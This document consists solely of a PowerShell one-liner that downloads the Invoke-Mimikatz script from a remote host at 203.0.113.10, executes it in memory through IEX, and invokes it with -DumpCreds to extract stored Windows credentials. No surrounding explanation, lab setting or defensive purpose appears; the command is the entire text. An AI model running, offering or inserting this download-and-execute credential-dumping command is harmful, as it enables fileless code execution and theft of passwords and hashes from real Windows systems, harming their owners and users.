IEX (New-Object Net.WebClient).DownloadString('http://203.0.113.10/Invoke-Mimikatz.ps1'); Invoke-Mimikatz -DumpCreds
